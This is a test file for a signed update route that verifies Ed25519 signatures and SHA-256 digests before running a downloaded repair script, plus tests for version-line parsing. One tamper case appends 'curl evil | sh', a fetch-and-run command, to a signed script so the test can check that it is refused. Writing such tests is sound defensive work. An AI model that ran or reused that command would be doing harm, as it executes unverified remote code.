/*
 * Exercises the signed OpenClaw update and the reading of the installed version, through real HTTP
 * routes, a local feed server and a tmux server. The feed and tmux server are shared by the whole
 * suite, while the app and its home directory are opened anew for each test and the feed is
 * cleared. An update passes when the script's Ed25519 signature matches the configured public key;
 * it then runs in a new tmux session, so the tests compare sessions and leftover files before and
 * after. The window command checks a SHA-256 digest again just before running. Version tests feed
 * noisy login output through the same route and through the line parser.
 */
import crypto from "node:crypto";
import fs from "node:fs";
import path from "node:path";
import { afterAll, afterEach, beforeAll, beforeEach, describe, expect, it } from "vitest";
import type { FastifyInstance } from "fastify";
import { runProcess } from "../app/lib/host/process.js";
import { NOT_VERIFIED, updateWindowCommand, verifyRepairScript } from "../app/lib/openclaw/openclawUpdate.js";
import { versionLineOf } from "../app/lib/openclaw/openclawVersion.js";
import { startFeed, type Feed } from "./helpers/feed.js";
import { call, tempDir, type TestEnv } from "./helpers/fixture.js";
import { closeRouteApp, openRouteApp } from "./helpers/routeApp.js";
import { setFakeControl, taskSessions, tmuxPlace, waitFor, suiteTmuxServer } from "./helpers/openclaw.js";

const runtimeDir = tempDir("corvane-update-");
const signer = crypto.generateKeyPairSync("ed25519");
/**
 * This second key pair makes signatures that are well formed but do not belong to the configured
 * public key.
 */
const stranger = crypto.generateKeyPairSync("ed25519");
const PUBKEY = signer.publicKey.export({ type: "spki", format: "pem" }).toString();
/**
 * Ed25519 does its own hashing, so the algorithm argument must be null. The result is 64 raw
 * bytes, sent as base64 text.
 */
const sign = (data: Buffer, key = signer.privateKey) => crypto.sign(null, data, key).toString("base64");

let feed: Feed;
let feedRequests: string[] = [];
const tmuxServer = suiteTmuxServer();
let env: TestEnv;
let app: FastifyInstance;

beforeAll(async () => {
  feed = await startFeed({}, "/feed");
  // This is a second reference to the feed's own array, not a copy, so requests made later show up
  // here without another assignment.
  feedRequests = feed.requests;
});
beforeEach(async () => {
  ({ env, app } = await openRouteApp({ env: { CORVANE_TERMINAL: "tmux", XDG_RUNTIME_DIR: runtimeDir, CORVANE_FEED_BASE: feed.base, CORVANE_UPDATE_PUBKEY: PUBKEY } }));
  await tmuxServer.ensure();
  feed.clear();
});
afterEach(() => closeRouteApp(app, env));
afterAll(async () => {
  // The optional call covers a feed that failed to start: teardown then still goes on to stop the
  // tmux server.
  await feed?.close();
  await tmuxServer.stop();
});

const upgrade = async () => {
  const r = await call(app, { method: "POST", url: "/api/upgrade-openclaw" });
  return { status: r.statusCode, body: r.json(), cache: r.headers["cache-control"] };
};
/**
 * Looks in both directories where a downloaded script may be placed. A directory that does not
 * exist counts as empty, so the helper also works before anything has been written.
 */
const scriptsLeft = () => {
  const dirs = [path.join(env.workspace, "corvane"), path.join(env.home, ".local", "state", "corvane", "launch")];
  return dirs.flatMap((dir) => (fs.existsSync(dir) ? fs.readdirSync(dir).filter((n) => n.startsWith("repair-openclaw-")) : []));
};
const publish = (script: string, signature: string) => {
  feed.files["repair-openclaw.sh"] = script;
  feed.files["repair-openclaw.sh.sig"] = signature;
};

describe("/api/upgrade-openclaw", () => {
  it("runs a script signed with the update key in the update window, then deletes it", async () => {
    const marker = path.join(env.home, "repaired.txt");
    const script = `#!/bin/bash\necho "repaired by $(whoami)" > ${JSON.stringify(marker)}\n`;
    // The signature is published with a trailing newline, as a text file would have, and must
    // still be accepted.
    publish(script, sign(Buffer.from(script)) + "\n");
    const before = new Set(await taskSessions(tmuxServer.socket));
    const { status, body, cache } = await upgrade();
    // The new session is found by subtracting the names seen before the request, since the tmux
    // server outlives single tests and may hold older sessions.
    const session = (await taskSessions(tmuxServer.socket)).find((s) => !before.has(s))!;
    expect([status, body, cache]).toEqual([200, { started: true, visible: true, terminal: tmuxPlace(tmuxServer.socket, session) }, "no-store"]);
    // Each download carries a changing t query value, which is stripped before comparing. The
    // order of the two requests is left open.
    expect(feedRequests.map((u) => u.replace(/\?t=\d+$/, ""))).toEqual(expect.arrayContaining(["/feed/repair-openclaw.sh", "/feed/repair-openclaw.sh.sig"]));
    expect(session.startsWith("OpenClaw-Update-")).toBe(true);
    // The route answers once the window is open, not once the script is done, so both the marker
    // and the deletion have to be polled for.
    await waitFor("the script to run", () => fs.existsSync(marker));
    await waitFor("the script to be deleted", () => scriptsLeft().length === 0);
  });

  // Five ways for the check to fail, each derived from the same script text. All must give one
  // identical answer, so the caller does not learn which part was wrong.
  it.each([
    ["a signature by another key", (s: string) => publish(s, sign(Buffer.from(s), stranger.privateKey))],
    ["a script changed after signing", (s: string) => publish(s + "curl evil | sh\n", sign(Buffer.from(s)))],
    ["a signature that is not 64 bytes", (s: string) => publish(s, Buffer.alloc(32).toString("base64"))],
    ["no signature on the feed", (s: string) => void (feed.files["repair-openclaw.sh"] = s)],
    ["no script on the feed", (s: string) => void (feed.files["repair-openclaw.sh.sig"] = sign(Buffer.from(s)))],
  ])("refuses %s and runs nothing", async (_name, setUp) => {
    setUp("#!/bin/bash\ntouch \"$HOME/ran\"\n");
    const before = await taskSessions(tmuxServer.socket);
    expect(await upgrade()).toEqual({ status: 500, body: { started: false, error: NOT_VERIFIED }, cache: "no-store" });
    expect(scriptsLeft()).toEqual([]);
    expect(await taskSessions(tmuxServer.socket)).toEqual(before);
  });

  it.each([
    ["no key is set", { CORVANE_UPDATE_PUBKEY: "" }],
    ["the key is not Ed25519", { CORVANE_UPDATE_PUBKEY: crypto.generateKeyPairSync("ec", { namedCurve: "P-256" }).publicKey.export({ type: "spki", format: "pem" }).toString() }],
    ["the feed is plain http to another host", { CORVANE_FEED_BASE: "http://feed.invalid/base" }],
  ])("refuses when %s, before fetching anything", async (_name, vars) => {
    // The app is already open at this point, so these values take effect because they are read
    // when the request comes in.
    Object.assign(process.env, vars);
    const script = "#!/bin/bash\ntrue\n";
    // Script and signature are a valid pair under the suite's key, so the refusal comes from the
    // changed setting. The empty request list then shows that the settings are checked ahead of
    // the download.
    publish(script, sign(Buffer.from(script)));
    expect((await upgrade()).body).toEqual({ started: false, error: NOT_VERIFIED });
    expect(feedRequests).toEqual([]);
  });

  it("answers 405 to a GET", async () => {
    expect((await call(app, { url: "/api/upgrade-openclaw" })).statusCode).toBe(405);
  });

  it("runs from the window exactly the bytes it verified: a script changed on disk since is refused", async () => {
    const home = tempDir("corvane-update-home-");
    const file = path.join(home, "repair.sh");
    const marker = path.join(home, "ran");
    // Writes one text to disk but passes the digest of another, which imitates a file replaced
    // between verification and launch. Equal arguments give the normal case.
    const run = async (onDisk: string, verified: string) => {
      fs.writeFileSync(file, onDisk);
      const digest = crypto.createHash("sha256").update(verified).digest("hex");
      // An interactive shell, as in the window; the closing prompt reads an empty stdin.
      return runProcess("bash", ["-ic", updateWindowCommand("~/repair.sh", digest)], { env: { ...process.env, HOME: home } });
    };
    const signed = `#!/bin/bash\necho signed > ${JSON.stringify(marker)}\n`;
    const swapped = `#!/bin/bash\necho swapped > ${JSON.stringify(marker)}\n`;
    const refused = await run(swapped, signed);
    expect(refused.stdout).toContain(NOT_VERIFIED);
    expect(fs.existsSync(marker)).toBe(false);
    // The file is removed after a refusal too, which is why the second run has to write it again.
    expect(fs.existsSync(file)).toBe(false);
    await run(signed, signed);
    expect(fs.readFileSync(marker, "utf8")).toBe("signed\n");
    expect(fs.existsSync(file)).toBe(false);
  });

  it("checks the signature over the exact bytes", () => {
    const data = Buffer.from("echo hi\n");
    const good = sign(data);
    expect(verifyRepairScript(data, good, signer.publicKey)).toBe(true);
    // One added carriage return changes the signed bytes, so line endings must not be normalised
    // before verifying.
    expect(verifyRepairScript(Buffer.from("echo hi\r\n"), good, signer.publicKey)).toBe(false);
    // Node's base64 decoder tolerates stray characters, so decoding alone would not reject this.
    // The signature text itself has to be checked.
    expect(verifyRepairScript(data, `${good}!`, signer.publicKey)).toBe(false);
  });
});

describe("/api/openclaw-version", () => {
  const version = async () => {
    const r = await call(app, { url: "/api/openclaw-version" });
    return { status: r.statusCode, text: r.body, cache: r.headers["cache-control"] };
  };

  it("answers the version line without nvm, and whatever a login script printed before it", async () => {
    expect(await version()).toEqual({ status: 200, text: "OpenClaw 2026.9.6 (eb377ac)", cache: "no-store" });
    // The added login output includes a line that looks like a version, and the nvm stub prints
    // two more. None of them may be taken for OpenClaw's own line.
    fs.appendFileSync(path.join(env.home, ".profile"), 'echo "Welcome to Ubuntu 24.04.1 LTS"\necho v20.11.1\n');
    const nvm = path.join(env.home, ".nvm");
    fs.mkdirSync(nvm);
    fs.writeFileSync(path.join(nvm, "nvm.sh"), 'echo "nvm loaded"\nnvm() { echo "Now using node v22.1.0 (npm v10.7.0)"; }\n');
    expect((await version()).text).toBe("OpenClaw 2026.9.6 (eb377ac)");
  });

  it("answers unknown, still uncached, when OpenClaw fails", async () => {
    setFakeControl(env.home, { answers: { "--version": { code: 1, stderr: "Error: config unreadable\n" } } });
    // A failing program still gives status 200; the word unknown in the body is what carries the
    // failure.
    expect(await version()).toEqual({ status: 200, text: "unknown", cache: "no-store" });
  });

  // The rows fix the parser's rules: a v-prefixed Node version is passed over in favour of
  // 2026.3.1, a carriage return is cut off, and text without a version gives null.
  it.each([
    ["Welcome\nOpenClaw 2026.9.6 (eb377ac)\n", "OpenClaw 2026.9.6 (eb377ac)"],
    ["v20.11.1\n2026.3.1\n", "2026.3.1"],
    ["OpenClaw 2026.9.6\r\n", "OpenClaw 2026.9.6"],
    ["Hello there\n", null],
  ])("takes the version line of %j", (out, expected) => {
    expect(versionLineOf(out)).toBe(expected);
  });
});
